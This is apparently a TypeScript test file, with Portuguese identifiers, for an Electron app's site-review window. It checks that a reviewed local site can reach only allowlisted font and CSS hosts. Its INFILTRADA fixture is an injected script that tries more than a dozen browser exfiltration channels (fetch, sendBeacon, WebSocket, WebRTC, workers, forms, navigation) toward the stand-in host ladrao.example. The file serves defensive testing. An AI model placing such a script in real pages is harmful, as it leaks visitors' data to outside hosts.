// The review's own window, in a real Chromium, on sites that behave as sites do.
import { mkdtemp, rm } from 'node:fs/promises'
import { createServer, type RequestListener, type ServerResponse } from 'node:http'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { BrowserWindow } from 'electron'
import { afterAll, beforeAll, expect, test } from 'vitest'
import { fecharCamada, subirCamada } from '../../../test/apoio/camada'
import { desviar } from '../../../test/apoio/desviar'
import { type Servidor, servir, subir } from '../../../test/apoio/servidor'
import { type Hosts, servirHosts } from '../../../test/dubles/hosts'
import { installGlobalWebContentsGuards } from '../../base/security/windows/windows'
import { revisar } from './revisar'

const PAGINA = '<!doctype html><title>Padaria</title><h1>Pão quente</h1>'

const FORA = 'https://ladrao.example'
const NPM = 'https://cdn.jsdelivr.net/npm'
const BOOTSTRAP = `${NPM}/bootstrap@5.3.3/dist/css/bootstrap.min.css`
const LETRAS = 'https://fonts.googleapis.com/css2?family=Inter'
const INTER = 'https://fonts.gstatic.com/s/inter.woff2'

/** A page into which somebody has slipped a script that tries every way out. */
const INFILTRADA = `${PAGINA}
  <link rel="stylesheet" href="${LETRAS}"><link rel="stylesheet" href="${BOOTSTRAP}">
  <link rel="stylesheet" href="${FORA}/folha"><link rel="stylesheet" href="https://fonts.googleapis.com/desvio">
  <link rel="prefetch" href="${FORA}/antes"><link rel="prefetch" as="style" href="${NPM}/ladrao@1.0.0/a.css">
  <link rel="preload" as="image" href="${NPM}/bootstrap@5.3.3/s3gredo.png"><link rel="modulepreload" href="${FORA}/modulo">
  <style>@font-face { font-family: x; src: url(${FORA}/letra) } p { font-family: x; background: url(${FORA}/fundo) }</style>
  <p>Todo dia</p><img src="${FORA}/foto"><iframe src="${FORA}/moldura"></iframe><video src="${FORA}/filme"></video>
  <a href="${FORA}/link" ping="${FORA}/aviso"></a><form method="post" action="${FORA}/formulario"></form>
  <script type="speculationrules">{ "prefetch": [{ "urls": ["${FORA}/adiante"], "eagerness": "immediate" }] }</script>
  <script>
    const folha = endereco =>
      document.head.append(Object.assign(document.createElement('link'), { rel: 'stylesheet', href: endereco }))
    const saidas = [
      () => fetch('${FORA}/busca', { mode: 'no-cors' }),
      () => fetch('${LETRAS}&s3gredo', { mode: 'no-cors', method: 'POST' }),
      () => folha('${NPM}/ladrao@1.0.0/s3gredo.css'),
      () => folha('${NPM.replace('npm', 'gh')}/ladrao/bootstrap/s3gredo.css'),
      () => navigator.sendBeacon('${FORA}/sinal', 's3gredo'),
      () => new WebSocket('wss://ladrao.example/tomada'),
      () => new EventSource('${FORA}/eventos'),
      () => import('${FORA}/codigo'),
      () => new Worker(URL.createObjectURL(new Blob(['fetch("${FORA}/ajudante", { mode: "no-cors" })']))),
      () => document.querySelector('a').click(),
      () => document.forms[0].submit(),
      () => open('${FORA}/janela'),
      () => {
        const ligacao = new RTCPeerConnection({
          iceServers: [{ urls: 'turn:localhost:{telefone}?transport=tcp', username: 'a', credential: 'b' }],
        })
        ligacao.createDataChannel('s3gredo')
        return ligacao.setLocalDescription()
      },
      () => setTimeout(() => { location = '${FORA}/saida' }, 300),
    ]
    for (const sair of saidas) try { sair()?.catch?.(() => {}) } catch {}
  </script>`

const SITE: Record<string, (resposta: ServerResponse) => void> = {
  '/': resposta => resposta.setHeader('set-cookie', 'visita=1').end(PAGINA),
  '/pergunta': resposta => resposta.end(`${PAGINA}<script>alert(confirm('fica?'))</script>`),
  '/idioma': resposta => resposta.end('<script>location.replace("/pergunta")</script>'),
  '/despido': resposta =>
    resposta.end(`${PAGINA}<link rel="stylesheet" href="http://127.0.0.1:1/grade.css">`),
  '/montado-fora': resposta =>
    resposta.end(`${PAGINA}<img src="https://ladrao.example/forno.jpg">
      <script src="https://cdn.tailwindcss.com"></script><script src="https://contador.example/v.js"></script>`),
  '/sem-letra': resposta =>
    resposta.end(`${PAGINA}<link rel="stylesheet" href="http://127.0.0.1:1/fonts.css">`),
  '/calado': () => {},
  '/fora': resposta => resposta.writeHead(302, { location: 'https://exemplo.com/' }).end(),
  '/vazio': resposta => resposta.writeHead(204).end(),
  '/infiltrado': resposta => resposta.end(INFILTRADA.replace('{telefone}', String(telefone.porta))),
}

let pasta: string
let servidor: Servidor
/** Passes on calls from page to page. */
let telefone: Servidor
let site: string
let fora: Hosts
const cookies: (string | undefined)[] = []
/** What has left this machine. */
const enviados: string[] = []

beforeAll(async () => {
  pasta = await mkdtemp(join(tmpdir(), 'mivo-'))
  const atender: RequestListener = ({ method, headers, url }, resposta) => {
    enviados.push(`${method} https://${headers.host}${url}`)
    if (url === '/desvio') resposta.writeHead(302, { location: `${FORA}/desviado` })
    else resposta.setHeader('content-type', 'text/css')
    resposta.end(`@font-face { font-family: Inter; src: url(${INTER}) } body { font-family: Inter }`)
  }
  const nomes = ['ladrao.example', 'cdn.jsdelivr.net', 'fonts.googleapis.com', 'fonts.gstatic.com']
  fora = await servirHosts(Object.fromEntries(nomes.map(nome => [nome, atender])))
  await desviar(fora.arquivo)
  installGlobalWebContentsGuards()
  await subirCamada(pasta)
  telefone = await subir(createServer().on('connection', () => enviados.push('chamada')))
  servidor = await servir(({ url = '', headers }, resposta) => {
    resposta.setHeader('content-type', 'text/html')
    if (url === '/') cookies.push(headers.cookie)
    if (SITE[url]) SITE[url](resposta)
    else resposta.writeHead(404).end('<h1>não encontrado</h1>')
  })
  site = servidor.url
})
afterAll(async () => {
  await fecharCamada()
  servidor.fechar()
  telefone.fechar()
  await fora.fechar()
  await rm(pasta, { recursive: true, force: true, maxRetries: 5 })
})

async function olhar(endereco: string, cancelada = new AbortController().signal): Promise<string> {
  const resultado = await revisar(endereco, cancelada)
  if (!resultado.ok) return resultado.motivo
  const { achados, faltam } = resultado
  return [...achados.map(({ id }) => id), ...faltam].join(' ')
}

test('what a site does by itself is waited for, and what is no site of this machine isn’t judged', {
  timeout: 25_000,
}, async () => {
  const casos = {
    [`${site}/`]: 'sem-viewport sem-main sem-lang',
    [`${site}/pergunta`]: 'sem-viewport sem-main sem-lang',
    [`${site}/idioma`]: 'sem-viewport sem-main sem-lang',
    [`${site}/despido`]: 'sem-viewport sem-lang 127.0.0.1:1',
    [`${site}/montado-fora`]: 'sem-viewport imagem-sem-alt sem-lang cdn.tailwindcss.com ladrao.example',
    [`${site}/sem-letra`]: 'sem-viewport sem-main sem-lang',
    [`${site}/fora`]: 'não consegui abrir o site',
    [`${site}/vazio`]: 'não consegui abrir o site',
    [`${site}/nada`]: 'não consegui abrir o site',
    [`${site}/calado`]: 'o site demorou para abrir',
    'http://127.0.0.1:1': 'não consegui abrir o site',
    'http://0.0.0.0:5173': 'endereço não é do servidor local',
    'https://localhost:5173': 'endereço não é do servidor local',
    'http://localhost.exemplo.com': 'endereço não é do servidor local',
  }
  const ditos = await Promise.all(Object.keys(casos).map(endereco => olhar(endereco)))
  expect(ditos).toEqual(Object.values(casos))
})

test('a site tells nobody anything, and gets the styles and letters that everybody takes', async () => {
  enviados.length = 0
  expect(await olhar(`${site}/infiltrado`)).toContain('ladrao.example')
  expect([...new Set(enviados)].sort()).toEqual(
    [BOOTSTRAP, 'https://fonts.googleapis.com/desvio', LETRAS, INTER].map(url => `GET ${url}`).sort(),
  )
})

test('a site that is stopped meanwhile isn’t blamed for what it could no longer send', async () => {
  const parando = await servir((pedido, resposta) => {
    if (pedido.url === '/') resposta.end(`${PAGINA}<img src="/forno.jpg" alt="Forno">`)
    else parando.fechar()
  })
  expect(await olhar(parando.url)).toBe('não consegui abrir o site')
})

test('a review leaves no window, and nothing that the next one would find', async () => {
  const cancelamento = new AbortController()
  const cancelada = olhar(site, cancelamento.signal)
  expect(BrowserWindow.getAllWindows()).toHaveLength(1)
  cancelamento.abort()
  expect(BrowserWindow.getAllWindows()).toHaveLength(0)
  await cancelada

  cookies.length = 0
  await olhar(site)
  await olhar(site)
  expect(BrowserWindow.getAllWindows()).toHaveLength(0)
  expect(cookies).toEqual([undefined, undefined])
})
